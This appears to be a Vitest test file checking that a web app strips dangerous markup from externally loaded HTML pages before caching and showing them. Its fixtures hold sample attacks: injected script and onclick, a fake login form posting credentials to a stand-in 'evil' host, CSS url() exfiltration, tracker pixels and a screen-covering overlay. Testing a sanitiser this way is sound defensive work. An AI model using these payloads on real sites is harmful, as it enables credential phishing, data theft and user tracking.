// @vitest-environment jsdom
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { harness, type Harness } from '@/server/fakes.testkit';
import { AppPorts } from './appPorts';
import { AppCalls, type ExternalPage } from './appCalls';

describe('external pages', () => {
  let h: Harness;
  let app: AppCalls;
  const send = vi.fn();

  beforeEach(() => {
    document.head.innerHTML = '';
    document.body.innerHTML = '<div id="customCSS"></div>';
    h = harness('http://bo.test');
    h.cache.put('#session', { SessionId: 'S1', EnvGroupName: 'shop' });
    send.mockReset();
    send.mockResolvedValue({
      data: {
        style: '.privacy h1 { color: #333; }',
        body: '<div class="privacy"><img src="{static}logo.png"><script>window.hacked = 1</script><a onclick="window.hacked = 1">Read</a></div>',
      },
    });
    h.c.set('NetworkFactory', { apiUrl: (c: string, m: string) => `http://bo.test/api/${c}/${m}?sid=S1`, send, http: send });
    app = new AppCalls(new AppPorts(h.c));
  });

  const load = (name: string) =>
    new Promise<[unknown, ExternalPage | undefined]>((resolve) => app.loadExternalHtml(name, (e, p) => resolve([e, p])));

  it('adds the style once, points {static} at the static files and keeps no script', async () => {
    const [err, page] = await load('privacy');
    expect(err).toBeNull();
    expect(page?.style).toBeUndefined();
    expect(page?.body).toContain('src="http://bo.test/cache/shop/static/logo.png"');
    expect(page?.body).not.toMatch(/script|onclick/i);
    expect(send.mock.calls[0][0].url).toContain('/App/LoadExternalHtml?sid=S1');

    const [, again] = await load('privacy');
    expect(again).toEqual(page);
    expect(send).toHaveBeenCalledTimes(1);
    const styles = document.querySelectorAll('#customCSS style');
    expect(styles).toHaveLength(1);
    expect(styles[0].textContent).toBe('.privacy h1 { color: #333; }');
  });

  it('keeps no forms, fields or style sheets of the page, and no style that loads anything', async () => {
    send.mockResolvedValueOnce({
      data: {
        style: '.tile { background: \\75 rl(http://evil/steal) }',
        body:
          '<form action="http://evil/steal"><p>Session expired, log in again</p>' +
          '<input name="user"><input type="password" name="pwd"><button>Login</button></form>' +
          '<style>body { background: url(http://evil/x) }</style>' +
          '<p style="color: red" class="ok">Kept</p>' +
          '<p style="background: image-set(\'http://evil/x\' 1x)">Unstyled</p>',
      },
    });
    const [, page] = await load('activities');
    const body = document.createElement('div');
    body.innerHTML = String(page?.body);
    expect(body.querySelectorAll('form, input, button, style')).toHaveLength(0);
    expect(body.textContent).toContain('Session expired');
    expect(body.querySelector('.ok')?.getAttribute('style')).toBe('color: red');
    expect(body.querySelectorAll('[style]')).toHaveLength(1);
    expect(document.querySelectorAll('#customCSS style')).toHaveLength(0);
  });

  it('keeps only the back office\'s pictures and no layer fixed over the screen', async () => {
    send.mockResolvedValueOnce({
      data: {
        body:
          '<img id="own" src="{static}promo.png"><img id="other" src="http://tracker.example/p.gif?who=till">' +
          '<img id="sneaky" src="//tracker.example/p.gif"><img id="data" src="data:image/gif;base64,R0lGOD">' +
          '<img id="set" src="{static}a.png" srcset="http://tracker.example/a.png 2x">' +
          '<svg><image id="svg" href="http://tracker.example/s.png"></image></svg>' +
          '<video id="video" poster="http://tracker.example/v.png"></video>' +
          '<div id="cover" style="position: fixed; inset: 0; z-index: 9999">Your session ended</div>',
      },
    });
    const [, page] = await load('activities');
    const body = document.createElement('div');
    body.innerHTML = String(page?.body);
    const attr = (id: string, name: string) => body.querySelector(`#${id}`)?.getAttribute(name) ?? null;
    expect(attr('own', 'src')).toBe('http://bo.test/cache/shop/static/promo.png');
    expect(attr('set', 'src')).toBe('http://bo.test/cache/shop/static/a.png');
    for (const [id, name] of [['other', 'src'], ['sneaky', 'src'], ['data', 'src'], ['set', 'srcset'], ['svg', 'href'], ['video', 'poster']]) {
      expect(attr(id, name), id).toBeNull();
    }
    expect(attr('cover', 'style')).toBeNull();
    expect(body.textContent).toContain('Your session ended');
  });

  it.each(['#baseUrl', '#document', '#session'])('caches a page named %s apart from the key of that name', async (name) => {
    h.cache.put(name, 'the client\'s own');
    const [err, page] = await load(name);
    expect(err).toBeNull();
    expect(h.cache.get(name)).toBe('the client\'s own');
    const [, again] = await load(name);
    expect(again).toEqual(page);
    expect(send).toHaveBeenCalledTimes(1);
  });

  it('passes the failure text on and caches nothing', async () => {
    send.mockRejectedValueOnce({ status: 404, data: { Message: 'Page privacy not found' } });
    expect(await load('privacy')).toEqual(['Page privacy not found', null]);
    expect(h.cache.get('privacy')).toBeUndefined();
  });
});
